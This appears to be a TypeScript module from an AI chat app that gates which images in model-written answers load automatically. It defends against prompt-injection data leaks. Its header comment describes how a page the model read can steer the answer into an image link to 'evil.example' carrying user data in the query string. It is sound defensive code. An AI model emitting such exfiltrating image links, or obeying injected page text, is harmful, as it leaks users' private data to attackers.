// Which pictures in text a model wrote may load. A picture's address goes out the moment it loads, with
// no tool call and so no approval card: a page the model read can steer an answer into
// "![](https://evil.example/p.png?d=<a note>)". Pictures of the app's own, addresses a tool of the same
// conversation returned and hosts the user's own words name load at once; any other waits for a tap.

import { AI_SERVICE_HOST, HOST, SYNC_SERVICE_URL } from "@/constants/BaseConstant";
import { isPlainObject } from "@/lib/note/jsonValue";

import { hostOfAddress, hostsNamedIn, isHostNamed } from "./agent/userNamedHosts";

/** What a model's text may load pictures from, beyond the app's own. */
export interface AnswerImageScope {
  /** Hosts the user's own words name (`hostsNamedIn`). */
  namedHosts: ReadonlySet<string>;
  /** Whole addresses a tool returned, as `comparableAddress` writes them. */
  toolAddresses: ReadonlySet<string>;
  /** Whether an address is in the user's storage; without it only the backend counts as the app's own. */
  isUserStorage?: (address: string) => boolean;
}

export type AnswerImageDecision = { load: true } | { load: false; host: string | null };

/** The scope with nothing beyond the app's own pictures. */
export const NO_ANSWER_IMAGE_SCOPE: AnswerImageScope = Object.freeze({ namedHosts: new Set<string>(), toolAddresses: new Set<string>() });

/** `typedWords`: the words the user typed, where the composer kept what was pasted; else `userWords` is read as a whole message. */
export function createAnswerImageScope(input: {
  userWords?: string | null;
  typedWords?: string | null;
  toolAddresses?: ReadonlySet<string>;
  isUserStorage?: (address: string) => boolean;
}): AnswerImageScope {
  const namedHosts =
    typeof input.typedWords === "string"
      ? hostsNamedIn(input.typedWords, true)
      : typeof input.userWords === "string" && input.userWords
        ? hostsNamedIn(input.userWords)
        : new Set<string>();
  return {
    namedHosts,
    toolAddresses: input.toolAddresses ?? new Set(),
    isUserStorage: input.isUserStorage,
  };
}

// Addresses inside a tool's text (a page's markdown, a JSON string), up to the marks that end them there.
const ADDRESS_IN_TEXT = /\bhttps?:\/\/[^\s"'<>()[\]{}`\\]+/gi;
const MAX_WALK_DEPTH = 12;

/** An http(s) address as the platform's URL writes it, or null. */
export function comparableAddress(address: string): string | null {
  try {
    const url = new URL(address.trim());
    return url.protocol === "http:" || url.protocol === "https:" ? url.href : null;
  } catch {
    return null;
  }
}

/** Adds every http(s) address a tool's output holds, in any string of it, to `into`. */
export function collectToolAddresses(value: unknown, into: Set<string>, depth = 0): void {
  if (typeof value === "string") {
    const whole = comparableAddress(value);
    if (whole) into.add(whole);
    for (const match of value.matchAll(ADDRESS_IN_TEXT)) {
      const address = comparableAddress(match[0]);
      if (address) into.add(address);
    }
    return;
  }
  if (depth >= MAX_WALK_DEPTH) return;
  if (Array.isArray(value)) for (const item of value) collectToolAddresses(item, into, depth + 1);
  else if (isPlainObject(value)) for (const item of Object.values(value)) collectToolAddresses(item, into, depth + 1);
}

// Sources that never leave the phone or the page's own origin.
const LOCAL_SCHEMES = new Set(["file:", "content:", "data:", "blob:", "asset:", "ph:", "assets-library:"]);

/** Whether the source stays on the device: a local file or a relative path of the app's own origin. */
export function isLocalImageSource(src: string): boolean {
  const text = src.trim();
  if (text === "" || text.startsWith("//")) return false;
  const scheme = /^([a-z][a-z0-9+.-]*:)/i.exec(text)?.[1]?.toLowerCase();
  return scheme === undefined ? !text.includes("\\") : LOCAL_SCHEMES.has(scheme);
}

const originOf = (address: string): string | null => {
  const href = comparableAddress(address);
  return href === null ? null : new URL(href).origin;
};

/** Whether an address is the app's backend's (the service hosts as they are set now). */
export function isBackendAddress(address: string): boolean {
  const origin = originOf(address);
  return origin !== null && [HOST, SYNC_SERVICE_URL, AI_SERVICE_HOST].some((base) => originOf(base) === origin);
}

/** The host a picture would load from, for the placeholder's label; null when it names none. */
export function imageSourceHost(src: string): string | null {
  const text = src.trim();
  return hostOfAddress(text.startsWith("//") ? `https:${text}` : text);
}

/** The decision that needs no public suffix list, or null when only the host check can tell. */
export function decideAnswerImageNow(src: string, scope: AnswerImageScope): AnswerImageDecision | null {
  const text = src.trim();
  if (isLocalImageSource(text) || isBackendAddress(text) || scope.isUserStorage?.(text)) return { load: true };
  const host = imageSourceHost(text);
  if (host === null) return { load: false, host: null };
  const address = comparableAddress(text.startsWith("//") ? `https:${text}` : text);
  if (address !== null && scope.toolAddresses.has(address)) return { load: true };
  if (scope.namedHosts.has(host) || scope.namedHosts.has(`www.${host}`)) return { load: true };
  for (let dot = host.indexOf("."); dot >= 0; dot = host.indexOf(".", dot + 1)) if (scope.namedHosts.has(host.slice(dot + 1))) return null;
  return { load: false, host };
}

/** Whether the picture at `src` loads at once (see the file's head); one that does not names its host. */
export async function decideAnswerImage(src: string, scope: AnswerImageScope): Promise<AnswerImageDecision> {
  const now = decideAnswerImageNow(src, scope);
  if (now) return now;
  const host = imageSourceHost(src)!;
  return (await isHostNamed(host, scope.namedHosts)) ? { load: true } : { load: false, host };
}
